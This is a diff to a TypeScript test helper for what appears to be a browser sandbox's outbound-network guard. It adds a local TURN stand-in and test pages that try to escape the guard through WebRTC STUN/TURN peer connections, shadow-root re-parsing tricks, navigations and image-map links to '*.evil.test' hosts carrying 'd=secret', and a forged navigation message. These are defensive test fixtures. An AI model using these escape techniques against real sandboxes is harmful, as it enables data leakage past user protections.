@@ -2,12 +2,13 @@
 // Every outside host name resolves to an HTTP server ("*.evil.test"), a UDP socket stands for an
 // outside STUN server, and "cdn.jsdelivr.net" resolves to a local TLS server with a self-signed
 // certificate: Chromium takes `browserArgs` (--host-resolver-rules, --ignore-certificate-errors).
+// A raw TCP listener stands for a TURN server reached over TCP.
 import { execFileSync } from 'node:child_process';
 import dgram from 'node:dgram';
 import fs from 'node:fs';
 import http from 'node:http';
 import https from 'node:https';
-import type { AddressInfo } from 'node:net';
+import net, { type AddressInfo } from 'node:net';
 import os from 'node:os';
 import path from 'node:path';
 
@@ -16,11 +17,13 @@ export interface OutboundLog {
   evilConnections: number;
   cdnRequests: string[];
   stunPackets: number;
+  turnConnections: number;
 }
 
 export interface OutboundServers {
   log: OutboundLog;
   stunPort: number;
+  turnPort: number;
   browserArgs: string[];
   reset(): void;
   close(): Promise<void>;
@@ -53,13 +56,19 @@ function selfSignedCertificate(): { key: string; cert: string } {
   return pair;
 }
 
-const listen = (server: http.Server | https.Server) =>
+const listen = (server: http.Server | https.Server | net.Server) =>
   new Promise<number>((resolve) =>
     server.listen(0, '127.0.0.1', () => resolve((server.address() as AddressInfo).port)),
   );
 
 export async function startOutboundServers(): Promise<OutboundServers> {
-  const log: OutboundLog = { evilRequests: [], evilConnections: 0, cdnRequests: [], stunPackets: 0 };
+  const log: OutboundLog = {
+    evilRequests: [],
+    evilConnections: 0,
+    cdnRequests: [],
+    stunPackets: 0,
+    turnConnections: 0,
+  };
   const evil = http.createServer((request, response) => {
     log.evilRequests.push(`${request.headers.host}${request.url}`);
     response.writeHead(200, { 'Access-Control-Allow-Origin': '*' }).end('leaked');
@@ -75,19 +84,24 @@ export async function startOutboundServers(): Promise<OutboundServers> {
   const stun = dgram.createSocket('udp4');
   stun.on('message', () => (log.stunPackets += 1));
   await new Promise<void>((resolve) => stun.bind(0, '127.0.0.1', resolve));
-  const [evilPort, cdnPort] = [await listen(evil), await listen(cdn)];
+  const turn = net.createServer((socket) => {
+    log.turnConnections += 1;
+    socket.destroy();
+  });
+  const [evilPort, cdnPort, turnPort] = [await listen(evil), await listen(cdn), await listen(turn)];
   return {
     log,
     stunPort: stun.address().port,
+    turnPort,
     browserArgs: [
       `--host-resolver-rules=MAP cdn.jsdelivr.net 127.0.0.1:${cdnPort}, MAP *.evil.test 127.0.0.1:${evilPort}`,
       '--ignore-certificate-errors',
     ],
     reset() {
-      Object.assign(log, { evilRequests: [], evilConnections: 0, cdnRequests: [], stunPackets: 0 });
+      Object.assign(log, { evilRequests: [], evilConnections: 0, cdnRequests: [], stunPackets: 0, turnConnections: 0 });
     },
     async close() {
-      for (const server of [evil, cdn]) await new Promise<void>((resolve) => server.close(() => resolve()));
+      for (const server of [evil, cdn, turn]) await new Promise<void>((resolve) => server.close(() => resolve()));
       stun.close();
     },
   };
@@ -180,3 +194,56 @@ window.addEventListener('click', function (e) { e.stopImmediatePropagation(); },
 setTimeout(function () { document.getElementById('link').click(); }, 200);
 </script>`,
 });
+
+/** What arrives when nothing leaves (no CDN file either). */
+export const NOTHING_OUT: OutboundLog = {
+  evilRequests: [],
+  evilConnections: 0,
+  cdnRequests: [],
+  stunPackets: 0,
+  turnConnections: 0,
+};
+
+const peerOffer = (stunPort: number, turnPort: number) =>
+  `var pc = new RTCPeerConnection({ iceServers: [{ urls: 'stun:127.0.0.1:${stunPort}' }, { urls: 'turn:127.0.0.1:${turnPort}?transport=tcp', username: 'u', credential: 'secret' }] }); pc.createDataChannel('x'); pc.createOffer().then(function (o) { return pc.setLocalDescription(o); });`;
+/** `text` as a JavaScript string literal that no HTML parser ends early. */
+const literal = (text: string) => JSON.stringify(text).replace(/</g, '\\u003c');
+
+/**
+ * Pages that reach past a guard in their own page, for the browser's allowlist to hold: a peer
+ * connection (STUN over UDP, TURN over TCP) at the page's top and in a frame written in memory;
+ * markup that a parse under another parent reads as a declarative shadow root holding frames
+ * (one calling STUN, one loading an outside host); a navigation of the page's own frame to an
+ * outside name; an image-map area filling the page, for a tap; and a link request posted with
+ * no tap at all.
+ */
+export const escapingPages = (stunPort: number, turnPort: number): Record<string, string> => {
+  const offer = peerOffer(stunPort, turnPort);
+  const peerFrame = `<script>${offer}</` + `script>`;
+  const shadow = (frame: string) => `<style><div><template shadowrootmode="open">${frame}</template></div></style>`;
+  const page = (body: string) =>
+    `<!DOCTYPE html><html><head><meta charset="utf-8"><title>探针</title><style>p { margin: 8px; }</style></head>${body}</html>`;
+  return {
+    'a peer connection at the top': page(`<p>x</p><script>${offer}</script>`),
+    'a peer connection in a frame written in memory': page(`<p>x</p><script>
+var f = document.createElement('if' + 'rame'); f.srcdoc = ${literal(peerFrame)}; document.body.appendChild(f);
+</script>`),
+    'a re-parsed shadow root holding a peer frame': page(`<p>x</p><script>
+var s = document.createElementNS('http://www.w3.org/2000/svg', 'svg'); document.body.appendChild(s);
+s.setHTMLUnsafe(${literal(shadow(`<iframe srcdoc="${peerFrame.replace(/"/g, '&quot;')}"></iframe>`))});
+</script>`),
+    'a re-parsed shadow root holding an outside frame': page(`<p>x</p><script>
+var s = document.createElementNS('http://www.w3.org/2000/svg', 'svg'); document.body.appendChild(s);
+s.setHTMLUnsafe(${literal(shadow('<iframe src="http://shadow.evil.test/f?d=secret"></iframe>'))});
+</script>`),
+    'a navigation to an outside name': page(`<p>走</p><script>
+setTimeout(function () { location.href = 'http://href.evil.test/h?d=secret'; }, 100);
+</script>`),
+    'a tapped image-map area': page(
+      `<body style="margin:0"><img usemap="#m" alt="" style="display:block;width:100vw;height:100vh" src="data:image/gif;base64,R0lGODlhAQABAAAAACw="><map name="m"><area shape="rect" coords="0,0,4000,4000" href="http://area.evil.test/a?d=secret"></map></body>`,
+    ),
+    'a link request with no tap': page(`<p>x</p><script>
+setTimeout(function () { parent.postMessage(JSON.stringify({ type: 'NAVIGATION_REQUEST', url: 'http://forged.evil.test/f' }), '*'); }, 300);
+</script>`),
+  };
+};
